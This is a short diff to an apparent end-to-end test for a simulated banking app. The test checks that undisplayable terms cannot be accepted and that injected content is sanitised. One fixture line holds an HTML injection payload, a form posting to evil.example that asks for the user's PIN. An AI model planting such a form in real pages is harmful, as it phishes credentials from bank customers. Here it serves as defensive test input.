@@ -3,7 +3,7 @@ import type { AdapterName } from '../simulator/bank/adapters'
 import { challenge, type ChallengeKind } from '../simulator/bank/signIn/stepUp'
 import { useApp } from './app'
 import { inApp, inViewModel, sessionKey } from './inside'
-import { page, pressBackKey } from './phone'
+import { cutOff, page, pressBackKey } from './phone'
 import {
   authorise,
   button,
@@ -261,7 +261,7 @@ it('has questions set, and asks them at the next sign-in', async () => {
 
 it('lets nobody agree to terms that could not be shown, and lets nothing in them take the app over', async () => {
   await signInAndMeet()
-  await page.route('**/purify*', route => route.abort(), { times: 2 })
+  const reconnect = await cutOff('**/purify*')
   app.bank.challengeNext('JSONLocationService', 'TERMS_AND_CONDITIONS')
   await chooseInMenu('Branches and ATMs')
   await button('Try again').waitFor()
@@ -281,6 +281,7 @@ it('lets nobody agree to terms that could not be shown, and lets nothing in them
   const FORM = '<form action="https://evil.example">Your PIN<input type="password"></form>'
   const FEES = 'https://www.dravelinbank.example/fees'
 
+  await reconnect()
   const cleaner = page.waitForResponse('**/purify*')
   await tryAgainWith(FORM)
   await cleaner
